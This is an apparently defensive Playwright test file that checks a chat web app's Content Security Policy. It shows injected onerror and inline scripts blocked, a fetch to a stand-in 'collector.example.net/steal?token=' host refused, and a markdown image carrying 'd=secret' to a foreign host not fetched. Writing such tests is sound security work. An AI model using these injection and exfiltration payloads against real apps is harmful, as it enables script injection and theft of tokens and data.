import { expect, test, topPage, type Page } from './fixtures'
import { ROUTES } from '../src/routes'

// The served app's content policy: what an injected script cannot do, and that the
// app's own heaviest parts (SQLite's WebAssembly in its worker, synthesized speech)
// run under it without a single refusal.

const policyFor = (host: string) =>
  "default-src 'self'; script-src 'self' 'wasm-unsafe-eval'; style-src 'self' 'unsafe-inline'; img-src 'self' data: blob:; media-src 'self' data: blob:; " +
  `connect-src 'self' blob: data: ws://${host} https://dashscope.aliyuncs.com; worker-src 'self' blob:; object-src 'none'; base-uri 'self'; frame-ancestors 'none'`

/** every refusal the page reports, as "directive blocked-address" */
async function watchRefusals(page: Page): Promise<() => Promise<string[]>> {
  const console: string[] = []
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) console.push(m.text())
  })
  await page.addInitScript(() => {
    const w = window as unknown as { nvRefusals: string[] }
    w.nvRefusals = []
    document.addEventListener('securitypolicyviolation', (e) => w.nvRefusals.push(`${e.effectiveDirective} ${e.blockedURI}`))
  })
  return async () => [...(await page.evaluate(() => (window as unknown as { nvRefusals: string[] }).nvRefusals)), ...console]
}

test('the app page carries the policy and draws its icons under it; a script injected into it neither runs nor reaches another host', async ({ page }) => {
  const refusals = await watchRefusals(page)
  const res = await page.goto('/')
  const host = new URL(page.url()).host
  expect(res!.headers()['content-security-policy']).toBe(policyFor(host))
  await expect(page.getByRole('button', { name: '同意并继续' })).toBeVisible()
  // the icons' font is the app's own file, which the policy lets load
  expect(await page.evaluate(async () => (await document.fonts.load('16px vant-icon')).map((f) => f.status))).toEqual(['loaded'])
  expect(await refusals()).toEqual([])

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { nvRan?: string[] }
    w.nvRan = []
    // what a hostile answer rendered as HTML would try
    const box = document.createElement('div')
    box.innerHTML = '<img src="/missing.png" onerror="window.nvRan.push(\'handler\')">'
    document.body.appendChild(box)
    const script = document.createElement('script')
    script.textContent = "window.nvRan.push('inline script')"
    document.body.appendChild(script)
    const sent = await fetch('https://collector.example.net/steal?token=x').then(
      () => 'sent',
      () => 'refused',
    )
    await new Promise((r) => setTimeout(r, 300))
    return { ran: w.nvRan, sent }
  })
  expect(outcome).toEqual({ ran: [], sent: 'refused' })
  const seen = await refusals()
  expect(seen.some((r) => r.startsWith('script-src-attr'))).toBe(true)
  expect(seen.some((r) => r.startsWith('script-src-elem'))).toBe(true)
  expect(seen.some((r) => r.startsWith('connect-src https://collector.example.net'))).toBe(true)
})

test('under the policy the SQLite cache opens its WebAssembly in a worker, and a synthesized answer plays', async ({ page, request }) => {
  const refusals = await watchRefusals(page)
  const policies = new Map<string, string | undefined>()
  page.on('response', (r) => {
    const path = new URL(r.url()).pathname
    if (/sqliteWorker.*\.js$|\.wasm$|\.html$/.test(path)) policies.set(path.replace(/-[\w-]+(?=\.\w+$)/, ''), r.headers()['content-security-policy'])
  })

  await page.goto('/e2e/harness/chatStorage.html')
  await expect(page.locator('#harness[data-ready="1"]')).toBeAttached()
  const stored = await page.evaluate(async () => {
    const c = window.nvStorage!.cache
    const opened = await c.openDatabase()
    await c.saveMessages([{ messageId: 'q', role: 'user', content: '策略之下', createdAt: '2026-12-20T08:00:00.000Z', synced: true }], 5)
    return { opened, rows: (await c.getMessages(5)).map((r) => r.content) }
  })
  expect(stored).toEqual({ opened: true, rows: ['策略之下'] })
  const host = new URL(page.url()).host
  // the worker runs under the policy its own script came with
  expect(policies.get('/assets/sqliteWorker.js')).toBe(policyFor(host))
  expect(policies.has('/assets/sqlite3.wasm')).toBe(true)
  expect(await refusals()).toEqual([])

  const login = await (await request.post('/app/login', { data: { username: '13800000000', password: 'demo1234' } })).json()
  await page.goto('/e2e/harness/transport.html')
  await expect(page.locator('#harness[data-ready="1"]')).toBeAttached()
  const played = await page.evaluate(async (token) => {
    const t = window.nvTransport!
    t.kv.set('App-Token', token)
    const play = (saveToFile: boolean) =>
      new Promise<string>((resolve) => {
        t.synthesizeSpeechWithSave('策略之下也能朗读', { format: 'wav', saveToFile }).then((res: any) => {
          const audio: string = res.data.audioData
          const end = () => resolve('end')
          const fail = (e: unknown) => resolve('error ' + JSON.stringify(e))
          if (saveToFile) t.playAudioByUrl(audio, undefined, end, fail)
          else t.playAudio(audio, undefined, end, fail)
        })
      })
    return [await play(false), await play(true)]
  }, login.token as string)
  expect(played).toEqual(['end', 'end'])
  expect(await refusals()).toEqual([])
})

test('a picture an answer names on another host is not fetched, while one of the app itself is', async ({ page, signedIn, controls }) => {
  const refusals = await watchRefusals(page)
  // every address the page asks for, and those the policy stopped before they left the browser
  const asked: string[] = []
  const blocked: string[] = []
  page.on('requestfailed', (r) => {
    if (r.failure()?.errorText === 'csp') blocked.push(r.url())
  })
  page.on('request', (r) => asked.push(r.url()))
  await signedIn.open(ROUTES.chat)
  const input = topPage(page).locator('.text-input textarea')
  const own = `${new URL(page.url()).origin}/static/nv-own-picture.png`
  await controls.nextTurn({ mode: 'whole', transport: 'ws', answer: `看这张：![图](https://pictures.example.net/x.png?d=secret) 还有 ![本地](${own})` })
  await input.fill('给我看图')
  await input.press('Enter')
  await expect(topPage(page).locator('.message-row--assistant').getByText('看这张')).toBeVisible()
  // the app's own picture is asked for, so the answer's pictures did reach the page as images
  await expect.poll(() => asked.some((u) => u.includes('/static/nv-own-picture.png'))).toBe(true)
  const foreign = asked.filter((u) => u.includes('pictures.example.net'))
  expect(foreign.length).toBeGreaterThan(0)
  expect(blocked).toEqual(foreign)
  expect((await refusals()).some((r) => r.includes('img-src') && r.includes('pictures.example.net'))).toBe(true)
})
